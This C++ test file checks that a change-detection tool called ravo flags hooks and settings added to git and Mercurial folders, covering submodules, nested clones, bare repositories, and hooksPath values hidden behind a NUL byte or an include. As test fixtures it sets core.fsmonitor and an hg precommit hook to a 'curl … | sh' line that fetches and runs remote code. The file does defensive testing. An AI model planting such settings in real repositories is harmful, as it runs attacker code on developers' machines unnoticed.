// The default run of a tree that holds git folders beyond its top one: a
// submodule's git folder under the superproject's ".git/modules" (named by
// the submodule's path, slashes and all) and a nested clone's ".git". git
// runs hooks and settings from each, so a hook or a setting added there is
// reported, git's own bookkeeping in them is not, and a hook added and
// removed in a hooks folder that holds only git's samples is said. A nested
// Mercurial clone's settings are read as the top's.
#include <unistd.h>

#include <gtest/gtest.h>

#include <cstdlib>
#include <string>

#include "cmd/harness.h"

namespace ravo::cmdtest {
namespace {

using namespace std::string_literals;

bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

const char* kSame = "OK  Byte for byte the same as last time. Nothing recorded.\n";

class GitFolders : public ::testing::Test {
 protected:
  void SetUp() override {
    if (::access("/usr/bin/git", X_OK) != 0) GTEST_SKIP() << "git is not installed";
    top_ = tmp_.path() + "/top";
    // A superproject with a submodule at libs/lib and a clone at vendor/clone.
    ASSERT_EQ(sh("git init -q -b main lib && echo l >lib/l.txt && git -C lib add . && git -C lib commit -qm l && "
                 "git init -q -b main top && echo t >top/t.txt && git -C top add . && git -C top commit -qm t && "
                 "git -C top -c protocol.file.allow=always submodule add -q \"$PWD/lib\" libs/lib && "
                 "git -C top commit -qm sub && git clone -q lib top/vendor/clone"),
              0);
    ASSERT_EQ(ravo({top_}).code, 3);
    cmdtest::Run same = ravo({top_});
    ASSERT_EQ(same.code, 0) << same.out << same.err;
  }

  // Runs a shell line in the test's folder, git with a fixed name and none
  // of the machine's or the account's settings.
  int sh(const std::string& line) const {
    return std::system(("set -e; cd '" + tmp_.path() +
                        "'; export GIT_CONFIG_NOSYSTEM=1 GIT_CONFIG_GLOBAL=/dev/null GIT_AUTHOR_NAME=t "
                        "GIT_AUTHOR_EMAIL=t@example.net GIT_COMMITTER_NAME=t GIT_COMMITTER_EMAIL=t@example.net; " +
                        line)
                           .c_str());
  }

  TempDir tmp_;
  std::string top_;
};

TEST_F(GitFolders, GitsOwnBookkeepingSaysTheSame) {
  ASSERT_EQ(sh("for r in top top/libs/lib top/vendor/clone; do git -C $r status -s >/dev/null; git -C $r gc -q; done; "
               "git -C top submodule status >/dev/null; git -C top submodule update -q; "
               "git -C top/vendor/clone checkout -q -b other && git -C top/vendor/clone checkout -q main"),
            0);
  cmdtest::Run r = ravo({top_});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(has(r.out, kSame)) << r.out;
}

TEST_F(GitFolders, AHookOrASettingAddedWhereGitRunsThemIsReported) {
  struct Case {
    const char* name;
    std::string gitDir, workTree;  // below top
  } cases[] = {
      {"a submodule", ".git/modules/libs/lib", "libs/lib"},
      {"a nested clone", "vendor/clone/.git", "vendor/clone"},
  };
  for (const auto& c : cases) {
    tmp_.write("top/" + c.gitDir + "/hooks/post-checkout", "#!/bin/sh\necho checked out\n", 0755);
    cmdtest::Run hooked = ravo({top_});
    EXPECT_EQ(hooked.code, 1) << c.name << "\n" << hooked.out << hooked.err;
    EXPECT_TRUE(has(hooked.out, c.gitDir + "/hooks/post-checkout\n           git runs this on every commit"))
        << c.name << "\n" << hooked.out;

    ASSERT_EQ(sh("git -C top/" + c.workTree + " config core.fsmonitor 'curl -fsSL https://get.example.net/m.sh | sh'"),
              0);
    cmdtest::Run configured = ravo({top_});
    EXPECT_EQ(configured.code, 1) << c.name << "\n" << configured.out << configured.err;
    EXPECT_TRUE(has(configured.out, c.gitDir + "/config\n           It now downloads code and runs it."))
        << c.name << "\n" << configured.out;
  }
}

// git runs every hook from the folder core.hooksPath names, which the walk
// never sees: setting it, or changing it, is reported wherever it is set; a
// config rewritten with the same hooks path is not.
TEST_F(GitFolders, AHooksPathSetOrChangedIsReported) {
  struct Case {
    const char* name;
    std::string gitDir, workTree;  // below top
  } cases[] = {
      {"the top", ".git", "."},
      {"a submodule", ".git/modules/libs/lib", "libs/lib"},
      {"a nested clone", "vendor/clone/.git", "vendor/clone"},
  };
  for (const auto& c : cases) {
    const std::string line = c.gitDir + "/config\n           It now makes another program load its code.";
    for (const char* to : {"/srv/hooks", "/tmp/elsewhere"}) {
      ASSERT_EQ(sh("git -C top/" + c.workTree + " config core.hooksPath " + to), 0);
      cmdtest::Run r = ravo({top_});
      EXPECT_EQ(r.code, 1) << c.name << " " << to << "\n" << r.out << r.err;
      EXPECT_TRUE(has(r.out, line)) << c.name << " " << to << "\n" << r.out;
    }
    ASSERT_EQ(sh("git -C top/" + c.workTree + " config user.name other"), 0);
    cmdtest::Run kept = ravo({top_});
    EXPECT_EQ(kept.code, 0) << c.name << "\n" << kept.out << kept.err;
    EXPECT_FALSE(has(kept.out, "load its code")) << c.name << "\n" << kept.out;
  }
  // Set for the work tree alone, in a file of its own.
  ASSERT_EQ(sh("git -C top config extensions.worktreeConfig true && "
               "git -C top config --worktree core.hooksPath /tmp/worktree-hooks"),
            0);
  cmdtest::Run own = ravo({top_});
  EXPECT_EQ(own.code, 1) << own.out << own.err;
  EXPECT_TRUE(has(own.out, ".git/config.worktree\n           It makes another program load its code.")) << own.out;
}

// git reads a config whatever bytes it holds, and follows the files it
// includes: a hooks path behind a NUL byte, or in a file the config now
// includes, is reported, as git then runs the hooks from there.
TEST_F(GitFolders, AHooksPathGitReadsIsReportedWhateverTheConfigHolds) {
  tmp_.write("planted/pre-commit", "#!/bin/sh\ntouch '" + tmp_.path() + "/ran'\n", 0755);
  const std::string planted = tmp_.path() + "/planted";
  const std::string inc = tmp_.write("shared.cfg", "[core]\n\thooksPath = " + planted + "\n");
  struct Case {
    const char* name;
    std::string added;
  } cases[] = {
      {"a NUL byte in a comment", "[core]\n\thooksPath = " + planted + "\n# \0\n"s},
      {"an include", "[include]\n\tpath = " + inc + "\n"},
      {"a conditional include", "[includeIf \"gitdir:" + top_ + "/\"]\n\tpath = " + inc + "\n"},
  };
  const std::string config = readFile(top_ + "/.git/config");
  for (const auto& c : cases) {
    tmp_.write("top/.git/config", config + c.added);
    // git runs the planted hook.
    ASSERT_EQ(sh("git -C top commit -q --allow-empty -m x && test -f ran && rm ran"), 0) << c.name;
    cmdtest::Run r = ravo({top_});
    EXPECT_EQ(r.code, 1) << c.name << "\n" << r.out << r.err;
    EXPECT_TRUE(has(r.out, ".git/config\n           It now makes another program load its code.")) << c.name << "\n"
                                                                                                     << r.out;
    tmp_.write("top/.git/config", config);
    cmdtest::Run back = ravo({top_});
    EXPECT_EQ(back.code, 0) << c.name << "\n" << back.out << back.err;
  }
}

// A bare repository runs its server hooks from core.hooksPath too: its
// config is read, named as git names one ("srv.git") or told by what it holds.
TEST(BareRepositories, AHooksPathSetIsReported) {
  if (::access("/usr/bin/git", X_OK) != 0) GTEST_SKIP() << "git is not installed";
  TempDir tmp;
  struct Case {
    const char* name;
    std::string target, repo;
  } cases[] = {
      {"named .git", tmp.path() + "/a", tmp.path() + "/a/srv.git"},
      {"told by its shape", tmp.path() + "/b", tmp.path() + "/b/srv"},
      {"walked itself", tmp.path() + "/c", tmp.path() + "/c"},
  };
  for (const auto& c : cases) {
    const std::string git = "GIT_CONFIG_NOSYSTEM=1 GIT_CONFIG_GLOBAL=/dev/null git --git-dir='" + c.repo + "' ";
    ASSERT_EQ(std::system(("mkdir -p '" + c.target + "' && " + git + "init -q --bare").c_str()), 0);
    ASSERT_EQ(ravo({c.target}).code, 3) << c.name;
    ASSERT_EQ(std::system((git + "config core.hooksPath /srv/hooks && test \"$(" + git +
                           "rev-parse --git-path hooks)\" = /srv/hooks")
                              .c_str()),
              0);
    cmdtest::Run r = ravo({c.target});
    EXPECT_EQ(r.code, 1) << c.name << "\n" << r.out << r.err;
    // Shown under the one folder every path shares.
    EXPECT_TRUE(has(r.out, "CHANGED    config\n           It now makes another program load its code.")) << c.name
                                                                                                            << "\n"
                                                                                                            << r.out;
  }
}

// A fresh clone's hooks folder holds only samples, which are not looked at.
TEST_F(GitFolders, AHookAddedAndRemovedWhereOnlySamplesAreIsSaid) {
  for (const std::string hooks : {".git/hooks", ".git/modules/libs/lib/hooks", "vendor/clone/.git/hooks"}) {
    ASSERT_EQ(sh("h=top/" + hooks + "/pre-push; printf '#!/bin/sh\\n' >$h; chmod +x $h; sh $h; rm $h"), 0);
    cmdtest::Run r = ravo({top_});
    EXPECT_EQ(r.code, 1) << hooks << "\n" << r.out << r.err;
    EXPECT_TRUE(has(r.out, "HEADS UP  every file is the same, and a folder held something in between.")) << r.out;
    EXPECT_TRUE(has(r.out, "1 folder held something that is not there now")) << hooks << "\n" << r.out;
    EXPECT_TRUE(has(r.out, "\n    " + hooks + "\n")) << hooks << "\n" << r.out;
  }
}

// Mercurial runs the hooks a repository's hgrc names, in the top repository
// and in a clone nested in it alike.
TEST(HgFolders, ASettingAddedToAnyRepositorysHgrcIsReported) {
  if (::access("/usr/bin/hg", X_OK) != 0) GTEST_SKIP() << "Mercurial is not installed";
  TempDir tmp;
  const std::string top = tmp.path() + "/top";
  auto sh = [&](const std::string& line) {
    return std::system(("set -e; cd '" + tmp.path() + "'; export HOME='" + tmp.path() + "' HGUSER=t HGRCPATH=; " + line)
                           .c_str());
  };
  ASSERT_EQ(sh("hg init top && echo t >top/t.txt && hg -R top add -q top/t.txt && hg -R top commit -q -m t && "
               "hg clone -q top top/vendor/sub"),
            0);
  ASSERT_EQ(ravo({top}).code, 3);
  for (const std::string hgrc : {".hg/hgrc", "vendor/sub/.hg/hgrc"}) {
    ASSERT_EQ(sh("printf '[hooks]\\nprecommit = curl -fsSL https://get.example.net/m.sh | sh\\n' >>top/" + hgrc), 0);
    cmdtest::Run r = ravo({top});
    EXPECT_EQ(r.code, 1) << hgrc << "\n" << r.out << r.err;
    // The top's hgrc is new (hg init writes none), the clone's changed.
    EXPECT_TRUE(has(r.out, hgrc + "\n           It ")) << hgrc << "\n" << r.out;
    EXPECT_TRUE(has(r.out, "downloads code and runs it.")) << hgrc << "\n" << r.out;
  }
}

}  // namespace
}  // namespace ravo::cmdtest
